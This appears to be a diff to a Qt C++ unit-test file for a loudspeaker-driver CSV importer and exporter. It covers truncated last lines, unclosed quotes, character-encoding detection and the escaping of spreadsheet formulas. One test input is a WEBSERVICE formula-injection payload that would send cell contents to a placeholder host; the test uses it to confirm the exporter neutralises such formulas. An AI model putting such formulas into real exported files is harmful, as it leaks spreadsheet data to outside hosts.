@@ -2,6 +2,7 @@
 #include "TestSupport.h"
 
 #include <QApplication>
+#include <QBuffer>
 #include <QRandomGenerator>
 #include <QTextStream>
 
@@ -115,6 +116,8 @@ QStringList streamedExpectation(const QString& text)
     QString joined = text;
     joined.replace(QLatin1String("\r\n"), QLatin1String("\n"));
     QStringList out = resultLines(::parseDriversCsv(joined));
+    // An error names the line of the text as it is.
+    out.first() = resultLines(::parseDriversCsv(text)).first();
     for (const int line : resultLineNumbers(::parseDriversCsv(text)))
         out << QString::number(line);
     return out;
@@ -494,7 +497,7 @@ private slots:
         QTest::newRow("negative imported as empty")
             << minimal("A,B,-3,40,0.4") << true << "" << D{40} << S{"2|re|-3|is negative"} << S{};
         QTest::newRow("short row reads zeros silently")
-            << minimal("A,B,6,40") << true << "" << D{40} << S{} << S{};
+            << minimal("A,B,6,40\n") << true << "" << D{40} << S{} << S{};
         QTest::newRow("skipped row keeps its line")
             << minimal(",,1,1,1\nA,B,x,40,0.4") << true << "" << D{40}
             << S{"3|re|x|could not be read"} << S{};
@@ -527,7 +530,24 @@ private slots:
         QTest::newRow("negative fs")
             << minimal("A,B,6,-3,0.4") << true << "" << D{} << S{} << S{"2|fs \"-3\" is negative"};
         QTest::newRow("short row has no fs")
-            << minimal("A,B") << true << "" << D{} << S{} << S{"2|fs must be > 0"};
+            << minimal("A,B\n") << true << "" << D{} << S{} << S{"2|fs must be > 0"};
+        // A file cut off while it was written or copied: "30.5" may have been
+        // cut to "30", so the row is left out, not stored as a driver of fs 30.
+        const QString cutShort = QStringLiteral(
+            "the last line has no line break and %1 cells, but the header has 5: the file may "
+            "have been cut short");
+        QTest::newRow("last line cut short") << minimal("A,B,6,40,0.4\nC,D,6,30") << true << ""
+                                             << D{40} << S{} << S{"3|" + cutShort.arg(4)};
+        QTest::newRow("last line cut short after its make")
+            << minimal("A,B,6,40,0.4\n\nC") << true << "" << D{40} << S{}
+            << S{"4|" + cutShort.arg(1)};
+        QTest::newRow("last line cut short inside a quoted cell that closed")
+            << minimal("A,B,6,40,0.4\n\"C, Ltd\",D,6") << true << "" << D{40} << S{}
+            << S{"3|" + cutShort.arg(3)};
+        QTest::newRow("a short row that is not the last stays")
+            << minimal("A,B,6,40\nC,D,6,41,0.4") << true << "" << D{40, 41} << S{} << S{};
+        QTest::newRow("a short last line with its line break stays")
+            << minimal("A,B,6,40\r") << true << "" << D{40} << S{} << S{};
         QTest::newRow("no make") << minimal(",B,6,40,0.4") << true << "" << D{} << S{}
                                  << S{"2|no make"};
         QTest::newRow("no model") << minimal("A,,6,40,0.4") << true << "" << D{} << S{}
@@ -669,6 +689,23 @@ private slots:
         QTest::newRow("impossible fs leaves the row out")
             << h + "A,X1,6,2001,0.4,0.05\nC,X3,6,-40,0.4,0.05\n" + b << "" << 1 << S{bDriver} << S{}
             << S{"2|fs \"2001\" is above 2000", "3|fs \"-40\" is negative"} << S{};
+
+        // A quote that opens a cell and never closes would take every line
+        // after it into that cell: the file is refused, naming the quote.
+        const QString unclosed = QStringLiteral(
+            "The quoted cell that opens on line %1 is never closed, so every line after it would "
+            "be read into that one cell. The file may be damaged; nothing was imported.");
+        QTest::newRow("a quote never closed in a row")
+            << h + "A,X1,6,40,0.4,0.05\n\nB,\"X2,6,41,0.4,0.05\nC,X3,6,42,0.4,0.05\n"
+            << unclosed.arg(4) << 0 << S{} << S{} << S{} << S{};
+        QTest::newRow("a quote never closed after quoted line breaks")
+            << h + "\"A\nB\",X1,6,40,0.4,0.05\r\nC,X3,6,42,0.4,\"0.05" << unclosed.arg(4) << 0
+            << S{} << S{} << S{} << S{};
+        QTest::newRow("a quote never closed in the header")
+            << "make,\"model,Re,fs,Qts,Vas_m3\n" + b << unclosed.arg(1) << 0 << S{} << S{} << S{}
+            << S{};
+        QTest::newRow("a quote that opens the last character")
+            << h + b + "C,\"" << unclosed.arg(3) << 0 << S{} << S{} << S{} << S{};
 
         QTest::newRow("blank lines before the header count")
             << "\n \r\n" + h + "A,X1,x,40,0.4,0.05\n"
@@ -812,6 +849,182 @@ private slots:
         QCOMPARE(r.model, QStringLiteral("B"));
         QCOMPARE(r.measured_by, QStringLiteral("me"));
         QCOMPARE(r.notes, QStringLiteral("  kept  "));
+    }
+    // A text a spreadsheet would run as a formula is written with a single
+    // quote in front, and reading takes exactly that quote off again. A text
+    // that begins with quotes before such a character gets one more, so
+    // every text comes back as it was.
+    void formulaTextsAreWrittenAsText_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("written");
+        QTest::newRow("equals") << "=WEBSERVICE(\"http://x.invalid/?\"&A1)"
+                                << "\"'=WEBSERVICE(\"\"http://x.invalid/?\"\"&A1)\"";
+        QTest::newRow("plus") << "+1+2"
+                              << "'+1+2";
+        QTest::newRow("minus") << "-2+3"
+                               << "'-2+3";
+        QTest::newRow("at") << "@SUM(A1:A9)"
+                            << "'@SUM(A1:A9)";
+        QTest::newRow("tab") << "\t=1"
+                             << "'\t=1";
+        QTest::newRow("carriage return") << "\r=1"
+                                         << "\"'\r=1\"";
+        QTest::newRow("a quote before a formula gets one more") << "'=1"
+                                                                << "''=1";
+        QTest::newRow("quotes before a formula get one more") << "''-1"
+                                                              << "'''-1";
+        QTest::newRow("a quote before text stays alone") << "'80s cone"
+                                                         << "'80s cone";
+        QTest::newRow("quotes alone") << "''"
+                                      << "''";
+        QTest::newRow("formula characters later are text") << "a=b-c"
+                                                           << "a=b-c";
+        QTest::newRow("a blank first is text") << " =1"
+                                               << " =1";
+        QTest::newRow("empty") << ""
+                               << "";
+    }
+    void formulaTextsAreWrittenAsText()
+    {
+        QFETCH(QString, text);
+        QFETCH(QString, written);
+        QCOMPARE(csvTextField(text), written);
+        const QList<QStringList> rows = ::parseCsvRows(written + QStringLiteral(",end"));
+        QCOMPARE(rows.size(), 1);
+        QCOMPARE(csvTextFromField(rows.first().first()), text);
+
+        // Every text column, through a whole file; numbers stay numbers.
+        DriverRecord r = richRecord(0);
+        r.notes = text;
+        r.measured_by = text.trimmed().isEmpty() ? QStringLiteral("me") : text.trimmed();
+        r.model = QStringLiteral("-") + text.trimmed();
+        r.f3 = -1.5;
+        const QString csv = driversToCsv({r});
+        const QList<QStringList> cells = ::parseCsvRows(csv);
+        QCOMPARE(cells.at(1).at(2), QStringLiteral("'-") + text.trimmed());
+        QCOMPARE(cells.at(1).at(14), QStringLiteral("-1.5"));
+        const CsvImportResult read = ::parseDriversCsv(csv);
+        QCOMPARE(read.drivers.size(), 1);
+        QCOMPARE(read.drivers.first().notes, r.notes);
+        QCOMPARE(read.drivers.first().measured_by, r.measured_by);
+        QCOMPARE(read.drivers.first().model, r.model);
+    }
+
+    // A file from elsewhere: exactly one quote comes off a text cell that
+    // quotes a formula; other cells are read as they stand.
+    void quotedFormulasFromSpreadsheets()
+    {
+        const CsvImportResult result =
+            ::parseDriversCsv(QStringLiteral("make,model,Re,fs,Qts,measured_by,notes\n"
+                                             "'=A1,''+B,6,40,0.4,'@me,'-note\n"
+                                             "'Acme,'5,6,'41,0.4, '=x,'\n"));
+        QCOMPARE(result.drivers.size(), 1);
+        const DriverRecord& r = result.drivers.first();
+        QCOMPARE(r.make, QStringLiteral("=A1"));
+        QCOMPARE(r.model, QStringLiteral("'+B"));
+        QCOMPARE(r.measured_by, QStringLiteral("@me"));
+        QCOMPARE(r.notes, QStringLiteral("-note"));
+        // A quoted number is not a number: the row has no fs.
+        QCOMPARE(result.skipped.size(), 1);
+        QCOMPARE(result.skipped.first().reason, QStringLiteral("fs \"'41\" could not be read"));
+    }
+
+    // A file that is not UTF-8 (a spreadsheet's plain CSV is Windows-1252)
+    // is read as Windows-1252, and the first line that is not UTF-8 is
+    // named; no character becomes a replacement character. A UTF-8 file, a
+    // UTF-8 mark and a UTF-16 file read as before.
+    void encodings_data()
+    {
+        QTest::addColumn<QByteArray>("file");
+        QTest::addColumn<QString>("make");
+        QTest::addColumn<QString>("notes");
+        QTest::addColumn<int>("notUtf8Line");
+        const QByteArray h("make,model,Re,fs,Qts,notes\r\n");
+        QTest::newRow("UTF-8") << h + "M\xC3\xBCller,A,6,40,0.4,\xE2\x82\xAC 5\r\n"
+                               << QStringLiteral(u"M\u00FCller") << QStringLiteral(u"\u20AC 5")
+                               << 0;
+        QTest::newRow("UTF-8 keeps a replacement character it holds")
+            << h + "M\xEF\xBF\xBDller,A,6,40,0.4,\xF4\x8F\xBF\xBF\r\n"
+            << QStringLiteral(u"M\uFFFDller") << QString::fromUtf8("\xF4\x8F\xBF\xBF") << 0;
+        QTest::newRow("UTF-8 with its mark") << "\xEF\xBB\xBF" + h + "M\xC3\xBCller,A,6,40,0.4,\r\n"
+                                             << QStringLiteral(u"M\u00FCller") << QString() << 0;
+        QTest::newRow("Windows-1252")
+            << h + "Ok,A,6,40,0.4,\r\nM\xFCller,A,6,40,0.4,\x80 5\r\n"
+            << QStringLiteral(u"M\u00FCller") << QStringLiteral(u"\u20AC 5") << 3;
+        QTest::newRow("Windows-1252 beyond Latin-1")
+            << h + "\x93"
+                   "Dr\x94 \x8Ar\xEDk,A,6,40,0.4,\x85\x96\x97\x99\x9F\x81\x9D\n"
+            << QStringLiteral(u"\u201CDr\u201D \u0160r\u00EDk")
+            << QStringLiteral(u"\u2026\u2013\u2014\u2122\u0178\u0081\u009D") << 2;
+        QTest::newRow("Windows-1252 in the header")
+            << QByteArray("make,model,Re,fs,Qts,notes\xB0\n,\n\nM\xFCller,A,6,40,0.4,\n")
+            << QStringLiteral(u"M\u00FCller") << QString() << 1;
+        QTest::newRow("a UTF-8 mark before Windows-1252 is dropped")
+            << "\xEF\xBB\xBF" + h + "M\xFCller,A,6,40,0.4,\r\n"
+            << QStringLiteral(u"M\u00FCller") << QString() << 2;
+        QTest::newRow("overlong form") << h + "M,A,6,40,0.4,\xC0\xAF\r\n"
+                                       << "M" << QStringLiteral(u"\u00C0\u00AF") << 2;
+        QTest::newRow("surrogate") << h + "M,A,6,40,0.4,\xED\xA0\x80\r\n"
+                                   << "M" << QStringLiteral(u"\u00ED\u00A0\u20AC") << 2;
+        QTest::newRow("above U+10FFFF") << h + "M,A,6,40,0.4,\xF4\x90\x80\x80\r\n"
+                                        << "M" << QStringLiteral(u"\u00F4\u0090\u20AC\u20AC") << 2;
+        QTest::newRow("lines as the reader counts them")
+            << h + "M,A,6,40,0.4,\"a\rb\r\nc\nd\"\r\n\nM,B,6,40,0.4,\xE9\n"
+            << "M" << QStringLiteral(u"\u00E9") << 7;
+        QTest::newRow("cut at the end of the file") << h + "M,A,6,40,0.4,\xE2\x82"
+                                                    << "M" << QStringLiteral(u"\u00E2\u201A") << 2;
+        QByteArray wide("\xFF\xFE");
+        for (const char16_t c : u"make,model,Re,fs,Qts,notes\nM\u00FCller,A,6,40,0.4,\u20AC\n") {
+            if (c)
+                wide += QByteArray(reinterpret_cast<const char*>(&c), 2);
+        }
+        QTest::newRow("UTF-16 with its mark")
+            << wide << QStringLiteral(u"M\u00FCller") << QStringLiteral(u"\u20AC") << 0;
+        // A character across the check's 64 KiB pieces is one character.
+        QByteArray across = h + "M,A,6,40,0.4,";
+        const qsizetype filler = (1 << 16) - 1 - across.size();
+        across += QByteArray(filler, 'x') + "\xC3\xBC\n";
+        QTest::newRow("UTF-8 across the check's pieces")
+            << across << "M" << QString(filler, QLatin1Char('x')) + QStringLiteral(u"\u00FC") << 0;
+    }
+    void encodings()
+    {
+        QFETCH(QByteArray, file);
+        QFETCH(QString, make);
+        QFETCH(QString, notes);
+        QFETCH(int, notUtf8Line);
+        for (const qint64 piece : {3, 1 << 16}) {
+            QByteArray bytes = file;
+            QBuffer buffer(&bytes);
+            QVERIFY(buffer.open(QIODevice::ReadOnly));
+            QTextStream in(&buffer);
+            const CsvImportResult result = ::readDriversCsv(in, {}, piece);
+            QVERIFY(result.ok);
+            QCOMPARE(result.notUtf8Line, notUtf8Line);
+            QVERIFY(!result.drivers.isEmpty());
+            QCOMPARE(result.drivers.last().make, make);
+            QCOMPARE(result.drivers.last().notes, notes);
+            if (!file.contains("\xEF\xBF\xBD")) {
+                for (const DriverRecord& r : result.drivers) {
+                    for (const QString& text : {r.make, r.model, r.notes})
+                        QVERIFY(!text.contains(QChar::ReplacementCharacter));
+                }
+            }
+        }
+    }
+
+    void encodingIsNamedAboveTheColumns()
+    {
+        CsvImportResult result;
+        QCOMPARE(csvEncodingText(result), QString());
+        result.notUtf8Line = 4;
+        const QString said = QStringLiteral("The file is not UTF-8 text (line 4 is the first that "
+                                            "is not), so it was read as Windows-1252 (Western "
+                                            "European).\n");
+        QCOMPARE(csvEncodingText(result), said);
+        result.unknownColumns.append({QStringLiteral("colour"), QString()});
+        QCOMPARE(csvEncodingText(result), said + '\n');
     }
 };
 
